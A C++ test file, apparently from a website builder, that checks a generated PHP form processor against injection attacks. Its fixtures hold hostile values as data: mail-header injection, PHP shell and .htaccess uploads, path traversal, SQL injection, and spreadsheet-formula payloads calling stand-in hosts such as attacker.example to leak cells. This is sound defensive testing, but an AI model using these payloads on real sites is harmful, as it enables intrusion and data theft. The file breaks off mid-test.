#include "html/FormProcessorWriter.h"

#include "document/ZelvanDoc.h"
#include "document/ZelvanPageItem.h"
#include "html/HtmlGenerator.h"
#include "objects/containers/WebContentPlaceHolder.h"
#include "objects/forms/WebForm.h"
#include "objects/text/WebHtml.h"
#include "html/PhpSiteTest.h"
#include "html/ServedFormSite.h"
#include "support/ChildProcess.h"
#include "support/LogCapture.h"
#include "support/PhpFormServer.h"
#include "support/PhpOwnServer.h"
#include "support/ScratchEnvironment.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <strings.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <memory>
#include <regex>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

namespace fs = std::filesystem;

namespace
{
// The one stored upload below the upload folder (a kept name sits in a
// folder of its submission's own); empty when there is not exactly one.
fs::path OnlyStoredFile(const fs::path& folder);

// The one folder inside the upload folder (a submission's own); empty when
// there is not exactly one.
fs::path OwnUploadFolder(const fs::path& folder)
{
    std::vector<fs::path> folders;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator(folder, error))
        if (entry.is_directory())
            folders.push_back(entry.path());
    if (folders.size() != 1 || !std::regex_match(folders[0].filename().string(), std::regex("[0-9a-f]{32}")))
        return fs::path();
    return folders[0];
}

fs::path OnlyStoredFile(const fs::path& folder)
{
    std::vector<fs::path> files;
    std::error_code error;
    for (auto it = fs::recursive_directory_iterator(folder, error); it != fs::recursive_directory_iterator(); ++it)
        if (it->is_regular_file() && it->path().filename() != "index.html")
            files.push_back(it->path());
    return files.size() == 1 ? files[0] : fs::path();
}

// The files that keep a store's name in a folder.
std::vector<fs::path> KeyFiles(const fs::path& folder)
{
    std::vector<fs::path> keys;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator(folder, error))
        if (entry.path().filename().string().rfind("formdata_key_", 0) == 0)
            keys.push_back(entry.path());
    return keys;
}

void ServedFill(CHtmlGenerator& g)
{
    g.m_useFormProcessor = true;
    g.m_mailTo = "owner@example.com";
    g.m_mailSubject = "Visitor's message";
    g.m_mailMessage = "Values submitted from the site:";
    g.m_successUrl = "./success.html";
    g.m_errorUrl = "./error.html";
    g.m_uploadFolder = "upload";
    g.m_csvFileName = "form.csv";
    g.m_mailCharset = "UTF-8";
}

// The form page served by PHP's own server, with a sendmail stand-in that
// keeps every mail as a file.
class FormProcessorServer : public ::testing::Test
{
protected:
    void SetUp() override
    {
        m_php = ChildProcess::Find("php");
        if (m_php.empty())
            GTEST_SKIP() << "php is not installed (Debian: php-cli); scripts/setup installs it";
        m_root = m_scratch / "site";
        fs::create_directories(m_root);
        m_sendmailStandIn = std::make_unique<SendmailStandIn>(m_scratch.Path());
        m_mails = m_sendmailStandIn->Folder();
        m_sendmail = m_sendmailStandIn->Program();
        std::ofstream(m_root / "success.html") << "<html><body>Thank you</body></html>";
        std::ofstream(m_root / "error.html") << "<html><body><p>##error##</p></body></html>";
    }

    void TearDown() override
    {
        m_server.Stop();
    }

    bool Serve(const CHtmlGenerator& g, const wxString& maxKb = wxString(),
               const std::string& sendmail = std::string())
    {
        WritePage(g, maxKb);
        return Start(sendmail);
    }

    void WritePage(const CHtmlGenerator& g, const wxString& maxKb = wxString())
    {
        std::ofstream(m_root / "form.php", std::ios::binary)
            << std::string(CFormProcessorWriter::GetPhp(g, maxKb).utf8_str())
            << "<!doctype html><html><body><form method=\"post\"></form></body></html>\r\n";
    }

    // PHP's server on the site folder as it stands; settings are further
    // "-d" values.
    bool Start(const std::string& sendmail = std::string(), const std::vector<std::string>& settings = {})
    {
        std::vector<std::string> all = {"sendmail_path=" + (sendmail.empty() ? m_sendmail : sendmail),
                                        "upload_max_filesize=8M", "post_max_size=16M", "file_uploads=1",
                                        "display_errors=stderr", "error_reporting=E_ALL"};
        // The test's own settings come last and win.
        all.insert(all.end(), settings.begin(), settings.end());
        m_port = StartPhpOwnServer(m_server, m_php, all, m_root, m_scratch / "php.log");
        return m_port != 0;
    }

    std::vector<ServedMail> Mails() const { return m_sendmailStandIn->Mails(); }

    // PHP's warnings and notices from the script (the server's request lines
    // left out).
    std::string PhpProblems() const { return PhpLogProblems(m_scratch / "php.log"); }

    ScratchFolder m_scratch{"orvelle-formserver"};
    std::unique_ptr<SendmailStandIn> m_sendmailStandIn;
    fs::path m_root;
    fs::path m_mails;
    std::string m_php;
    std::string m_sendmail;
    ChildProcess m_server;
    int m_port = 0;
};
}

TEST_F(FormProcessorServer, StoresUploadsWritesCsvMailsAndRedirects)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_uploadFiles = true;
    g.m_writeCsv = true;
    g.m_mailCc = "copy@example.com";
    g.m_autoResponder = true;
    g.m_autoResponderFrom = "noreply@example.com";
    g.m_autoResponderSubject = "We've got it";
    g.m_autoResponderMessage = "Thanks!";
    ASSERT_TRUE(Serve(g));

    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "visitor@example.org"},
        {"full_name", "Ann O'Neil"},
        {"comments", "two\r\nlines, with comma"},
        {"colour[]", "red"},
        {"colour[]", "blue"},
        {"path", "C:\\Users\\me\\report.doc"},
        {"submit", "Send"},
        {"document", "hello upload", "notes file.txt", "text/plain"},
        {"picture", std::string("\x89PNG\r\n\x1a\n", 8), "dot.png", "image/png"},
        {"empty", ""}});
    EXPECT_EQ(answer.status, 302) << answer.headers << answer.body;
    EXPECT_EQ(answer.Location(), "./success.html");

    // The uploads, under generated names in the upload folder.
    std::vector<fs::path> stored;
    for (const auto& entry : fs::directory_iterator(m_root / "upload"))
        if (entry.path().filename() != "index.html")
            stored.push_back(entry.path());
    ASSERT_EQ(stored.size(), 2u);
    EXPECT_EQ(ServedRead(m_root / "upload" / "index.html"), "");
    std::sort(stored.begin(), stored.end(), [](const fs::path& a, const fs::path& b) {
        return a.filename().string().substr(33) < b.filename().string().substr(33);
    });
    // One random prefix per submission, too long to guess.
    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[0-9a-f]{32}_dot\\.png")));
    EXPECT_TRUE(std::regex_match(stored[1].filename().string(), std::regex("[0-9a-f]{32}_notes_file\\.txt")));
    EXPECT_EQ(stored[0].filename().string().substr(0, 32), stored[1].filename().string().substr(0, 32));
    EXPECT_EQ(ServedRead(stored[1]), "hello upload");
    struct stat info{};
    ASSERT_EQ(stat((m_root / "upload").c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0755u);
    ASSERT_EQ(stat(stored[1].c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0644u);

    // The CSV line: time, separator, address, then every reported field,
    // each quoted.
    const std::string csv = ServedRead(m_root / "form.csv");
    EXPECT_TRUE(std::regex_match(csv, std::regex(
        "\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\",\"Ann O'Neil\","
        "\"two lines  with comma\",\"red\\|blue\",\"C:\\\\Users\\\\me\\\\report\\.doc\",\"\"\r\n")))
        << csv;

    // The mail to the owner and the automatic reply.
    const std::vector<ServedMail> mails = Mails();
    ASSERT_EQ(mails.size(), 2u) << PhpProblems();
    const ServedMail& mail = mails[0];
    EXPECT_EQ(mail.Get("To"), "owner@example.com");
    EXPECT_EQ(mail.Get("Subject"), "Visitor's message");
    EXPECT_EQ(mail.Get("From"), "visitor@example.org");
    EXPECT_EQ(mail.Get("Reply-To"), "visitor@example.org");
    EXPECT_EQ(mail.Get("Cc"), "copy@example.com");
    EXPECT_TRUE(mail.All("Bcc").empty());
    EXPECT_EQ(mail.Get("Content-Type").rfind("multipart/mixed; boundary=\"", 0), 0u);
    EXPECT_NE(mail.body.find("Content-Type: text/plain; charset=UTF-8"), std::string::npos);
    EXPECT_NE(mail.body.find("Values submitted from the site:\nIP Address : 127.0.0.1\n"), std::string::npos);
    EXPECT_NE(mail.body.find("Full Name : Ann O'Neil\n"), std::string::npos) << mail.body;
    EXPECT_NE(mail.body.find("Colour : red,blue\n"), std::string::npos);
    // A backslash the visitor typed stays.
    EXPECT_NE(mail.body.find("Path : C:\\Users\\me\\report.doc\n"), std::string::npos) << mail.body;
    EXPECT_EQ(mail.body.find("Submit : "), std::string::npos);
    // The links are paths from the site's root: no request header in them.
    EXPECT_NE(mail.body.find("The following files have been uploaded:\nnotes file.txt: /upload/" +
                             stored[1].filename().string() + "\ndot.png: /upload/" + stored[0].filename().string() +
                             "\n"),
              std::string::npos) << mail.body;
    EXPECT_EQ(mail.body.find("base64"), std::string::npos);

    const ServedMail& reply = mails[1];
    EXPECT_EQ(reply.Get("To"), "visitor@example.org");
    EXPECT_EQ(reply.Get("From"), "noreply@example.com");
    EXPECT_EQ(reply.Get("Subject"), "We've got it");
    EXPECT_EQ(reply.body, "Thanks!\n");
    EXPECT_EQ(PhpProblems(), "");
}

TEST_F(FormProcessorServer, AttachesUploadsWithCleanPartHeaders)
{
    CHtmlGenerator g;
    ServedFill(g);
    ASSERT_TRUE(Serve(g, "1"));   // 1 KB limit: larger files are left out

    const std::string big(2000, 'x');
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "visitor@example.org"},
        {"filesize", "999999"},   // the request cannot raise the limit
        {"report", "small text", "rep;ort=1<>.txt", "text/plain\"; evil=1"},
        {"huge", big, "huge.txt", "text/plain"}});
    EXPECT_EQ(answer.status, 302) << answer.body;
    const std::vector<ServedMail> mails = Mails();
    ASSERT_EQ(mails.size(), 1u);
    const std::string& body = mails[0].body;
    EXPECT_EQ(body.find("evil"), std::string::npos);
    EXPECT_NE(body.find("Content-Type: application/octet-stream; name=\"rep_ort_1__.txt\"\n"), std::string::npos)
        << body;
    const std::string disposition = "Content-Disposition: attachment; filename=\"rep_ort_1__.txt\"\n\n";
    const size_t at = body.find(disposition);
    ASSERT_NE(at, std::string::npos);
    const size_t start = at + disposition.size();
    EXPECT_EQ(ServedDecodeBase64(body.substr(start, body.find("\n\n", start) - start)), "small text");
    EXPECT_EQ(body.find("huge.txt"), std::string::npos);
    EXPECT_EQ(PhpProblems(), "");
}

// Visitor input that must not reach a header, the file system or the page:
// each leads to the error page (escaped text), no mail and no stored file.
TEST_F(FormProcessorServer, RefusesAttackInputs)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_uploadFiles = true;
    g.m_keepUploadNames = true;
    ASSERT_TRUE(Serve(g, "4"));

    struct Attack
    {
        const char* what;
        std::vector<ServedPart> parts;
        const char* errorText;
    };
    const std::vector<Attack> attacks = {
        {"line break in the sender", {{"email", "a@example.org\nBcc: victim@example.net"}},
         "The specified email address is invalid!"},
        {"line break at the end of the sender", {{"email", "a@example.org\n"}},
         "The specified email address is invalid!"},
        {"sender as a list", {{"email[]", "a@example.org"}}, "The specified email address is invalid!"},
        {"script upload", {{"email", "a@example.org"}, {"f", "<?php echo 1;", "shell.php", "text/plain"}},
         "The file type of f (file: shell.php) is not allowed!"},
        {"script upload in upper case", {{"email", "a@example.org"}, {"f", "x", "run.PhTmL", "text/plain"}},
         "is not allowed!"},
        {"double extension", {{"email", "a@example.org"}, {"f", "x", "pic.php.jpg", "image/jpeg"}},
         "is not allowed!"},
        {"server configuration", {{"email", "a@example.org"}, {"f", "Options +ExecCGI", ".htaccess", "text/plain"}},
         "is not allowed!"},
        {"per-folder PHP settings", {{"email", "a@example.org"}, {"f", "x", ".user.ini", "text/plain"}},
         "is not allowed!"},
        {"markup in field and file names",
         {{"email", "a@example.org"}, {"<b>f</b>", "x", "<em>.phar", "text/plain"}},
         "The file type of &lt;b&gt;f&lt;/b&gt; (file: &lt;em&gt;.phar) is not allowed!"},
        {"limit raised by the request",
         {{"email", "a@example.org"}, {"filesize", "100000"}, {"f", std::string(5000, 'x'), "big.txt", "text/plain"}},
         "is bigger than the allowed 4 Kbytes!"},
    };
    for (const Attack& attack : attacks)
    {
        SCOPED_TRACE(attack.what);
        const ServedAnswer answer = ServedPost(m_port, "/form.php", attack.parts);
        EXPECT_EQ(answer.status, 400);
        EXPECT_EQ(answer.Location(), "");
        EXPECT_NE(answer.body.find("<html><body><p>"), std::string::npos) << answer.body;
        EXPECT_NE(answer.body.find(attack.errorText), std::string::npos) << answer.body;
        EXPECT_EQ(answer.body.find("<b>"), std::string::npos);
        EXPECT_FALSE(fs::exists(m_root / "upload"));
        EXPECT_TRUE(Mails().empty());
    }

    // A name that climbs out of the folder is stored inside it.
    const ServedAnswer climbed = ServedPost(m_port, "/form.php", {
        {"email", "a@example.org"}, {"f", "plain", "../../outside me.txt", "text/plain"}});
    EXPECT_EQ(climbed.status, 302) << climbed.body;
    EXPECT_EQ(ServedRead(OnlyStoredFile(m_root / "upload")), "plain");
    EXPECT_EQ(OnlyStoredFile(m_root / "upload").filename(), "outside me.txt");
    EXPECT_FALSE(fs::exists(m_scratch / "outside me.txt"));
    EXPECT_FALSE(fs::exists(m_root / "outside me.txt"));
    EXPECT_EQ(PhpProblems(), "");
}

TEST_F(FormProcessorServer, FailedMailShowsTheErrorPage)
{
    CHtmlGenerator g;
    ServedFill(g);
    ASSERT_TRUE(Serve(g, wxString(), "/bin/false"));
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}, {"x", "1"}});
    EXPECT_EQ(answer.status, 500);
    EXPECT_EQ(answer.Location(), "");
    EXPECT_NE(answer.body.find("<p>The message could not be sent!\n<br></p>"), std::string::npos) << answer.body;
}

TEST_F(FormProcessorServer, GetRequestShowsThePage)
{
    CHtmlGenerator g;
    ServedFill(g);
    ASSERT_TRUE(Serve(g));
    std::string output;
    ASSERT_EQ(ChildProcess::Run({m_php, "-r",
        "echo file_get_contents('http://127.0.0.1:" + std::to_string(m_port) + "/form.php');"}, output), 0);
    EXPECT_EQ(output, "<!doctype html><html><body><form method=\"post\"></form></body></html>\r\n");
    EXPECT_TRUE(Mails().empty());
}

// A real MariaDB server in a private folder, on a private socket and port.
TEST_F(FormProcessorServer, StoresTheSubmissionInMariaDb)
{
    const std::string mariadbd = ChildProcess::Find("mariadbd");
    const std::string installDb = ChildProcess::Find("mariadb-install-db");
    const std::string client = ChildProcess::Find("mariadb");
    if (mariadbd.empty() || installDb.empty() || client.empty())
        GTEST_SKIP() << "MariaDB is not installed (Debian: mariadb-server); scripts/setup installs it";
    std::string output;
    if (ChildProcess::Run({m_php, "-r", "exit(function_exists('mysqli_connect') ? 0 : 1);"},
                          output) != 0)
        GTEST_SKIP() << "PHP has no mysqli (Debian: php-mysql); scripts/setup installs it";

    const fs::path data = m_scratch / "mariadb";
    const std::string socket = (m_scratch / "mariadb.sock").string();
    const std::string user = getuid() == 0 ? "root" : getenv("USER") ? getenv("USER") : "root";
    ASSERT_EQ(ChildProcess::Run({installDb, "--no-defaults", "--datadir=" + data.string(), "--user=" + user,
                                 "--auth-root-authentication-method=normal", "--skip-test-db"},
                                output, "", 60), 0) << output;
    const int port = ChildProcess::FreePort();
    ChildProcess server;
    ASSERT_TRUE(server.Start({mariadbd, "--no-defaults", "--datadir=" + data.string(), "--socket=" + socket,
                              "--port=" + std::to_string(port), "--bind-address=127.0.0.1", "--user=" + user,
                              "--pid-file=" + (m_scratch / "mariadb.pid").string(),
                              "--log-error=" + (m_scratch / "mariadb.err").string(), "--innodb-buffer-pool-size=16M"},
                             (m_scratch / "mariadb.out").string()));
    ASSERT_TRUE(ChildProcess::WaitForPort(port, 20000)) << ServedRead(m_scratch / "mariadb.err");
    const auto sql = [&](const std::string& statement, std::string& result) {
        return ChildProcess::Run({client, "--no-defaults", "-uroot", "--socket=" + socket, "-N", "-B", "-e", statement},
                                 result);
    };
    ASSERT_EQ(sql("CREATE USER 'form'@'127.0.0.1' IDENTIFIED BY 'it''s \\\\secret'; "
                  "GRANT ALL ON `site db`.* TO 'form'@'127.0.0.1';", output), 0) << output;

    CHtmlGenerator g;
    ServedFill(g);
    g.m_useMySql = true;
    g.m_mySqlServer = "127.0.0.1:" + std::to_string(port);
    g.m_mySqlDatabase = "site db";
    g.m_mySqlTable = "visitor`s";
    g.m_mySqlUserName = "form";
    g.m_mySqlPassword = "it's \\secret";
    // The published form's fields, as PHP files them.
    for (const char* key : {"email", "full_name", "ip", "a`b", "x)_DROP", "\xC3\x9Cmlaut", "tags"})
        g.m_formFields.Add(wxString::FromUTF8(key));
    ASSERT_TRUE(Serve(g));

    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "visitor@example.org"},
        {"full_name", "Robert'); DROP TABLE x; --"},
        {"ip", "10.9.8.7"},                         // cannot overwrite the recorded address
        {"a`b", "skipped"},                          // becomes a plain name: AB
        {"x) DROP", "dropped?"},                     // PHP makes the blank "_", the bracket goes: X_DROP
        {"Ümlaut", "no plain identifier"},
        {"tags[]", "one"},
        {"tags[]", "two"}});
    ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();

    ASSERT_EQ(sql("SELECT IP, BROWSER, FULL_NAME, EMAIL, AB, X_DROP, TAGS FROM `site db`.`visitor``s`", output), 0)
        << output;
    EXPECT_EQ(output, "127.0.0.1\tOrvelleTest/1.0\tRobert'); DROP TABLE x; --\tvisitor@example.org\tskipped\t"
                      "dropped?\tone,two\n");
    ASSERT_EQ(sql("SELECT COUNT(*) FROM information_schema.COLUMNS WHERE TABLE_SCHEMA='site db'", output), 0);
    EXPECT_EQ(output, "10\n");   // five own columns and five fields; "ip" and the non-plain name left out

    // A second submission adds a row; the columns stay.
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "b@example.org"}, {"full_name", "B"}}).status, 302);
    ASSERT_EQ(sql("SELECT ID, FULL_NAME FROM `site db`.`visitor``s` ORDER BY ID", output), 0);
    EXPECT_EQ(output, "1\tRobert'); DROP TABLE x; --\n2\tB\n");

    // Names the form does not have add no column: 300 made-up fields once
    // filled the table past its limit, and every later submission failed.
    std::vector<ServedPart> invented = {{"email", "c@example.org"}, {"full_name", "C"}};
    for (int i = 0; i < 300; ++i)
        invented.push_back({"made_up_" + std::to_string(i), "x"});
    EXPECT_EQ(ServedPost(m_port, "/form.php", invented).status, 302);
    ASSERT_EQ(sql("SELECT COUNT(*) FROM information_schema.COLUMNS WHERE TABLE_SCHEMA='site db'", output), 0);
    EXPECT_EQ(output, "10\n");
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "d@example.org"}, {"full_name", "D"}}).status, 302);
    ASSERT_EQ(sql("SELECT FULL_NAME FROM `site db`.`visitor``s` ORDER BY ID", output), 0);
    EXPECT_EQ(output, "Robert'); DROP TABLE x; --\nB\nC\nD\n");
    EXPECT_EQ(PhpProblems(), "");
    server.Stop();
}

// A database server that cannot be reached ends the submission with a
// server error and the reason, no PHP warning; the mail has gone.
TEST_F(FormProcessorServer, UnreachableDatabaseAnswersAServerError)
{
    std::string output;
    if (ChildProcess::Run({m_php, "-r", "exit(function_exists('mysqli_connect') ? 0 : 1);"}, output) != 0)
        GTEST_SKIP() << "PHP has no mysqli (Debian: php-mysql); scripts/setup installs it";
    CHtmlGenerator g;
    ServedFill(g);
    g.m_useMySql = true;
    g.m_mySqlServer = "127.0.0.1:" + std::to_string(ChildProcess::FreePort());
    g.m_mySqlDatabase = "site";
    g.m_mySqlTable = "form";
    g.m_mySqlUserName = "form";
    g.m_mySqlPassword = "secret";
    ASSERT_TRUE(Serve(g));
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}});
    EXPECT_EQ(answer.status, 500) << answer.headers << answer.body;
    EXPECT_EQ(answer.body.rfind("Failed to connect to database server!<br>", 0), 0u) << answer.body;
    EXPECT_EQ(Mails().size(), 1u);
    EXPECT_EQ(PhpProblems(), "");
}

// The CSV under its default name, where PHP may not write beside the site
// (open_basedir here): a PHP file that ends every request for it at its
// first line, in a folder of its own that the script makes once, with a
// name nobody can guess and an empty index; a value that a spreadsheet
// would run as a formula is written as text.
TEST_F(FormProcessorServer, KeepsTheDefaultCsvPrivateAndItsValuesInert)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    WritePage(g);
    ASSERT_TRUE(Start(std::string(), {"open_basedir=" + m_root.string() + ":" + fs::temp_directory_path().string()}));

    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "visitor@example.org"},
        {"a", "=HYPERLINK(\"http://evil.example\",\"x\")"},
        {"b", "+1+2"},
        {"c", "-3"},
        {"d", "@SUM(1)"},
        {"e", "  =1+1"},
        {"f", "\t=1"},
        {"g[]", "=2"},
        {"g[]", "plain"},
        {"h", "a=b, fine"},
        // Typed with quotes: a spreadsheet reads a quoted field's content.
        {"i", "\"=1+1\""},
        {"j", "\"=HYPERLINK(\"\"http://attacker.example/?d=\"\"&C1)\""},
        {"k", " \" \"-2"},
        {"l", "say \"hi\""}});
    ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();
    EXPECT_FALSE(fs::exists(m_root / "formdata.csv"));
    EXPECT_EQ(ServedGet(m_port, "/formdata.csv").status, 404);

    std::vector<fs::path> folders;
    for (const auto& entry : fs::directory_iterator(m_root))
        if (entry.is_directory())
            folders.push_back(entry.path());
    ASSERT_EQ(folders.size(), 1u);
    const std::string name = folders[0].filename().string();
    EXPECT_TRUE(std::regex_match(name, std::regex("formdata_[0-9a-f]{32}"))) << name;
    EXPECT_NE(ServedRead(folders[0] / ".htaccess").find("Require all denied\n"), std::string::npos);
    EXPECT_TRUE(fs::exists(folders[0] / "index.html"));
    EXPECT_EQ(ServedRead(folders[0] / "index.html"), "");
    EXPECT_FALSE(fs::exists(folders[0] / "formdata.csv"));
    const fs::path data = folders[0] / (name + ".php");
    struct stat info{};
    ASSERT_EQ(stat(folders[0].c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0700u);
    ASSERT_EQ(stat(data.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0600u);
    // Neither the data nor the file that keeps the folder's name shows
    // anything when it is requested; the folder lists nothing.
    const std::vector<fs::path> keys = KeyFiles(m_root);
    ASSERT_EQ(keys.size(), 1u);
    for (const std::string& target : {"/" + keys[0].filename().string(), "/" + name + "/" + name + ".php", "/" + name + "/"})
    {
        SCOPED_TRACE(target);
        const ServedAnswer got = ServedGet(m_port, target);
        EXPECT_EQ(got.status, 200);
        EXPECT_EQ(got.body, "");
    }

    // Every field quoted (a quote in it doubled), and a value that starts
    // with a formula sign after blanks and quotes kept as text.
    const std::string csv = ServedRead(data);
    const std::string head = "<?php exit; ?>\n\"";
    ASSERT_EQ(csv.compare(0, head.size(), head), 0) << csv;
    EXPECT_TRUE(std::regex_match(csv.substr(head.size(), 19), std::regex("\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d")))
        << csv;
    EXPECT_EQ(csv.substr(head.size() + 19),
              "\",\"127.0.0.1\",\"visitor@example.org\",\"'=HYPERLINK(\"\"http://evil.example\"\" \"\"x\"\")\",\"'+1+2\","
              "\"'-3\",\"'@SUM(1)\",\"'  =1+1\",\"'\t=1\",\"'=2|plain\",\"a=b  fine\",\"'\"\"=1+1\"\"\","
              "\"'\"\"=HYPERLINK(\"\"\"\"http://attacker.example/?d=\"\"\"\"&C1)\"\"\",\"' \"\" \"\"-2\","
              "\"say \"\"hi\"\"\"\r\n");

    // A second submission finds the same folder.
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "b@example.org"}, {"a", "-x"}}).status, 302);
    std::vector<fs::path> after;
    for (const auto& entry : fs::directory_iterator(m_root))
        if (entry.is_directory())
            after.push_back(entry.path());
    EXPECT_EQ(after, folders);
    EXPECT_NE(ServedRead(data).find(",\"b@example.org\",\"'-x\"\r\n"), std::string::npos);
    // A leading tab is guarded by itself, with no formula sign after it.
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "c@example.org"}, {"a", "\tplain"}}).status, 302);
    EXPECT_NE(ServedRead(data).find(",\"c@example.org\",\"'\tplain\"\r\n"), std::string::npos);
    EXPECT_EQ(PhpProblems(), "");
}

// Submissions that an earlier version kept as "formdata.csv" in the private
// folder move into the PHP file at the first new submission.
TEST_F(FormProcessorServer, EarlierSubmissionsMoveBehindTheExit)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    WritePage(g);
    const std::string name = "formdata_0123456789abcdef0123456789abcdef";
    std::ofstream(m_root / "formdata_folder.php") << "<?php exit; ?>" << name << "\n";
    fs::create_directories(m_root / name);
    std::ofstream(m_root / name / "formdata.csv", std::ios::binary) << "2020-01-01 10:00:00,10.0.0.1,old@example.org\r\n";
    ASSERT_TRUE(Start(std::string(), {"open_basedir=" + m_root.string() + ":" + fs::temp_directory_path().string()}));

    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "new@example.org"}}).status, 302) << PhpProblems();
    EXPECT_FALSE(fs::exists(m_root / name / "formdata.csv"));
    EXPECT_EQ(ServedGet(m_port, "/" + name + "/formdata.csv").status, 404);
    const std::string data = ServedRead(m_root / name / (name + ".php"));
    EXPECT_TRUE(std::regex_match(data, std::regex("<\\?php exit; \\?>\n2020-01-01 10:00:00,10\\.0\\.0\\.1,old@example\\.org\r\n"
                                                  "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"new@example\\.org\"\r\n")))
        << data;
    EXPECT_EQ(ServedGet(m_port, "/" + name + "/" + name + ".php").body, "");
    EXPECT_EQ(ServedRead(m_root / name / "index.html"), "");
    // The key of the predictable name gives way to one of a random name.
    EXPECT_FALSE(fs::exists(m_root / "formdata_folder.php"));
    const std::vector<fs::path> keys = KeyFiles(m_root);
    ASSERT_EQ(keys.size(), 1u);
    EXPECT_EQ(ServedRead(keys[0]), "<?php exit; ?>\n" + name + "\n" + m_root.string() + "\n");
    EXPECT_EQ(PhpProblems(), "");
}

// Where PHP may write beside the site's document root, the submissions go
// there and nothing goes into the site. That folder may be another site's
// document root: the store is kept as inside the site, a PHP file that ends
// every request at its first line, in a folder with an unguessable name, a
// deny-all .htaccess and an empty index. Lines that an earlier version kept
// there as a plain "formdata_<md5 of the page's folder>/formdata.csv" move
// in, and the old folder goes.
TEST_F(FormProcessorServer, KeepsTheDefaultCsvOutsideTheSite)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    std::string md5;
    ASSERT_EQ(ChildProcess::Run({m_php, "-r", "echo md5(realpath($argv[1]));", m_root.string()}, md5), 0) << md5;
    const fs::path old = m_scratch / ("formdata_" + md5);
    fs::create_directories(old);
    std::ofstream(old / "index.html") << "";
    std::ofstream(old / "formdata.csv", std::ios::binary) << "2020-01-01 10:00:00,10.0.0.1,old@example.org\r\n";
    ASSERT_TRUE(Serve(g));
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}, {"a", "words"}}).status, 302)
        << PhpProblems();
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "second@example.org"}}).status, 302) << PhpProblems();
    for (const auto& entry : fs::directory_iterator(m_root))
        EXPECT_EQ(entry.path().filename().string().rfind("formdata", 0), std::string::npos) << entry.path();
    EXPECT_FALSE(fs::exists(old));

    std::vector<fs::path> folders;
    std::vector<fs::path> files;
    for (const auto& entry : fs::directory_iterator(m_scratch.Path()))
        if (entry.path().filename().string().rfind("formdata_", 0) == 0)
            (entry.is_directory() ? folders : files).push_back(entry.path());
    ASSERT_EQ(folders.size(), 1u);
    const std::string name = folders[0].filename().string();
    EXPECT_TRUE(std::regex_match(name, std::regex("formdata_[0-9a-f]{32}"))) << name;
    EXPECT_NE(name, "formdata_" + md5);
    // The folder's name is kept behind an exit line, in a file of a random
    // name that names the page's folder.
    ASSERT_EQ(files.size(), 1u);
    EXPECT_TRUE(std::regex_match(files[0].filename().string(), std::regex("formdata_key_[0-9a-f]{32}\\.php")))
        << files[0];
    EXPECT_EQ(ServedRead(files[0]), "<?php exit; ?>\n" + name + "\n" + m_root.string() + "\n");
    EXPECT_EQ(ServedRead(folders[0] / "index.html"), "");
    EXPECT_NE(ServedRead(folders[0] / ".htaccess").find("Require all denied\n"), std::string::npos);
    EXPECT_FALSE(fs::exists(folders[0] / "formdata.csv"));
    const fs::path data = folders[0] / (name + ".php");
    EXPECT_TRUE(std::regex_match(ServedRead(data), std::regex(
        "<\\?php exit; \\?>\n2020-01-01 10:00:00,10\\.0\\.0\\.1,old@example\\.org\r\n"
        "\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\",\"words\"\r\n"
        "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"second@example\\.org\"\r\n")))
        << ServedRead(data);
    struct stat info{};
    ASSERT_EQ(stat(folders[0].c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0700u);
    ASSERT_EQ(stat(data.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0600u);

    // The folder beside the site served as a site of its own: nothing of
    // the submissions shows.
    ChildProcess outer;
    const int port = StartPhpOwnServer(outer, m_php, {}, m_scratch.Path(), m_scratch / "outer.log");
    ASSERT_NE(port, 0);
    for (const std::string& target :
         {"/" + files[0].filename().string(), "/" + name + "/" + name + ".php", "/" + name + "/",
          "/formdata_" + md5 + "/formdata.csv", "/formdata_" + md5 + "/", "/formdata_folder_" + md5 + ".php"})
    {
        SCOPED_TRACE(target);
        const ServedAnswer got = ServedGet(port, target);
        EXPECT_NE(got.status, 0);
        EXPECT_EQ(got.body.find("example.org"), std::string::npos) << got.body;
        EXPECT_EQ(got.body.find(name), std::string::npos) << got.body;
    }
    outer.Stop();
